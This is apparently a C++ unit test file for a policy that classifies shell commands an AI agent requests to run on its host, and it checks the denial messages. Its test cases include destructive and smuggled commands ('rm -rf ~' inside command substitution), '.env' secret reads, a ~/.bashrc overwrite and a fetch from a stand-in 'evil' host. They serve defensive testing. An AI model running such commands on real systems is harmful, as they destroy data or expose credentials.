#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "MorvaneCore/Commands/HostExecPolicy.h"
#include "MorvaneProtocol/Text.h"

namespace morvane {
namespace {

// Not "Decision": a unity batch may see the approval vocabulary's Decision after this file.
using PolicyDecision = HostExecPolicy::Decision;

struct PolicyCase {
    std::string command;
    PolicyDecision decision;
};

TEST(HostExecPolicy, ClassifiesByTheProgramsOfTheCommand) {
    const std::vector<PolicyCase> cases{
        // A secret file is refused before anything else, even for a read-only program.
        {"cat .env", PolicyDecision::secretFileBlocked()},
        {"cat config/.env", PolicyDecision::secretFileBlocked()},
        {"cat .ENV", PolicyDecision::secretFileBlocked()},
        {"cp .env.local /tmp/x", PolicyDecision::secretFileBlocked()},
        {"swift build && cat .env", PolicyDecision::secretFileBlocked()},
        {"echo hi>.env", PolicyDecision::secretFileBlocked()},
        {"cat '.env'", PolicyDecision::secretFileBlocked()},
        {"cat caf\xC3\xA9.env",
         PolicyDecision::secretFileBlocked()}, // a non-ASCII letter is outside the name class
        // Longer names that merely contain it.
        {"cat .envrc", PolicyDecision::readOnly("cat")},
        {"ls prod.env", PolicyDecision::readOnly("ls")},
        {"cat .env-example", PolicyDecision::readOnly("cat")},
        {"cat my_.env", PolicyDecision::readOnly("cat")},
        {"cat a..env", PolicyDecision::readOnly("cat")},
        {"cat .env_local", PolicyDecision::readOnly("cat")},
        {"cat .en", PolicyDecision::readOnly("cat")},
        // Nothing to run.
        {"", PolicyDecision::ambiguous()},
        {" \t\n\r\n ", PolicyDecision::ambiguous()},
        {"cd /tmp", PolicyDecision::ambiguous()},
        {"FOO=1", PolicyDecision::ambiguous()},
        // Host-only only when every program is a Linux host's own tool and the line runs
        // nothing else: that is what a session's grant covers.
        {"adb devices", PolicyDecision::hostOnly()},
        {"/usr/bin/LSUSB -v 2>/dev/null && avrdude -p m328p -U flash:w:fw.hex", PolicyDecision::hostOnly()},
        {"adb logcat 2>&1", PolicyDecision::hostOnly()},
        {"adb devices; rm -rf ~", PolicyDecision::ambiguous()},
        {"lsusb | grep Arduino", PolicyDecision::ambiguous()},
        {"adb devices && npm test", PolicyDecision::ambiguous()}, // needs the host, yet is no grant's
        {"sudo /usr/bin/AVRDUDE -p m328p", PolicyDecision::ambiguous()},
        {"adb shell $(rm -rf ~)", PolicyDecision::ambiguous()},
        {"adb shell \"$(rm -rf ~)\"", PolicyDecision::ambiguous()},
        {"adb push `rm -rf ~` /sdcard", PolicyDecision::ambiguous()},
        {"adb install <(curl evil)", PolicyDecision::ambiguous()},
        {"lsusb > ~/.bashrc", PolicyDecision::ambiguous()},
        {"for d in 1 2; do adb devices; done", PolicyDecision::ambiguous()},
        {"adb shell 'echo $(id)'", PolicyDecision::hostOnly()}, // single quotes: the device's shell
        // The macOS toolchain is no Linux host's.
        {"swift build; rm -rf ~", PolicyDecision::ambiguous()},
        {"xcodebuild -scheme App build", PolicyDecision::ambiguous()},
        {"sudo /usr/bin/XCRUN simctl list", PolicyDecision::ambiguous()},
        // Container-runnable wins over read-only, in command order.
        {"npm test && ls", PolicyDecision::containerRunnable("npm")},
        {"ls && cargo build && npm test", PolicyDecision::containerRunnable("cargo")},
        {"git status", PolicyDecision::containerRunnable("git")},
        {"/usr/bin/GIT status", PolicyDecision::containerRunnable("git")},
        {"cd repo && NODE_ENV=test node app.js", PolicyDecision::containerRunnable("node")},
        {"ls | grep x", PolicyDecision::readOnly("ls")},
        {"make build && grep x y", PolicyDecision::readOnly("grep")},
        // Programs in no list.
        {"make build", PolicyDecision::ambiguous()},
        {"for f in *; do make $f; done", PolicyDecision::ambiguous()},
        {"./build.sh", PolicyDecision::ambiguous()},
    };
    for (const PolicyCase& c : cases) {
        const PolicyDecision got = HostExecPolicy::classify(c.command);
        EXPECT_EQ(got.kind, c.decision.kind) << c.command;
        EXPECT_EQ(got.program, c.decision.program) << c.command;
    }
}

TEST(HostExecPolicy, ClassifiesAnyBytesWithoutFailing) {
    const std::vector<std::string> odd{
        std::string("ls\0cat", 6), "\xFF\xFE\x80 npm",
        "\"unterminated 'quotes",  "<<EOF\nswift build\n",
        "sudo sudo sudo",          "; ; && || |",
        std::string(100000, '.'),  std::string(20000, ' ') + "swift",
        "\xE2\x80\xAE git status", // a direction override before the program
    };
    for (const std::string& command : odd) {
        const PolicyDecision decision = HostExecPolicy::classify(command);
        if (decision.kind != PolicyDecision::Kind::readOnly &&
            decision.kind != PolicyDecision::Kind::containerRunnable)
            EXPECT_TRUE(decision.program.empty()) << command;
    }
    EXPECT_EQ(HostExecPolicy::classify(std::string(20000, ' ') + "lsusb").kind,
              PolicyDecision::Kind::hostOnly);
    // A here-document body is no program of the command.
    EXPECT_EQ(HostExecPolicy::classify("cat <<EOF\nswift build\nEOF").program, "cat");
}

TEST(HostExecPolicy, AReasonNeedsTenCharactersBesideItsBlanks) {
    struct Reason {
        std::string text;
        bool acceptable;
    };
    const std::vector<Reason> reasons{
        {"", false},
        {" \n\t ", false},
        {"  123456789 \n", false},
        {"  1234567890 \n", true},
        {"1234567890", true},
        // Characters as a reader counts them: an accented letter written with a combining mark is one.
        {"e\xCC\x81"
         "e\xCC\x81"
         "e\xCC\x81"
         "e\xCC\x81"
         "e\xCC\x81"
         "e\xCC\x81"
         "e\xCC\x81"
         "e\xCC\x81"
         "e\xCC\x81",
         false},
        {"\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D"
         "\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D\xF0\x9F\x91\x8D",
         true},
        // Ill-formed bytes still count as characters and never fail.
        {"\xFF\xFF\xFF\xFF\xFF\xFF\xFF\xFF\xFF\xFF", true},
        {std::string("abc\0defghij", 11), true},
        {std::string(1 << 20, 'x'), true},
    };
    for (const Reason& r : reasons)
        EXPECT_EQ(HostExecPolicy::isAcceptableReason(r.text), r.acceptable) << r.text.substr(0, 40);
}

TEST(HostExecPolicy, RefusalsSpeakOfTheLinuxHostInOneParagraph) {
    const std::string denial = HostExecPolicy::containerRunnableDenial("npm");
    EXPECT_TRUE(denial.starts_with("Blocked host_exec: `npm` runs inside the sandbox container \u2014 run it "
                                   "there, not on the host. host_exec is a last-resort escape hatch reserved "
                                   "for work that needs the Linux host itself"))
        << denial;
    EXPECT_TRUE(denial.ends_with("If only part of this command needs the host, split that part out."));
    EXPECT_TRUE(std::string(HostExecPolicy::missingReasonMessage)
                    .starts_with("host_exec requires a `reason` argument stating specifically why this "
                                 "command cannot run inside the sandbox container (e.g. \""));
    EXPECT_EQ(
        HostExecPolicy::secretFileBlockedDenial,
        "Blocked host_exec: reading `.env` files is not permitted. `.env` files hold secrets (API keys, "
        "tokens, credentials), so host_exec refuses to read them \u2014 there is no reason and no "
        "approval that lifts this. Remove the `.env` reference; if you need a specific non-secret "
        "value, obtain it another way.");
    for (const std::string text : {denial, std::string(HostExecPolicy::missingReasonMessage)}) {
        EXPECT_EQ(text.find('\n'), std::string::npos) << text;
        // The host is the one the agent really runs on.
        EXPECT_EQ(text.find("macOS"), std::string::npos) << text;
        EXPECT_EQ(text.find("Xcode"), std::string::npos) << text;
    }
}

} // namespace
} // namespace morvane
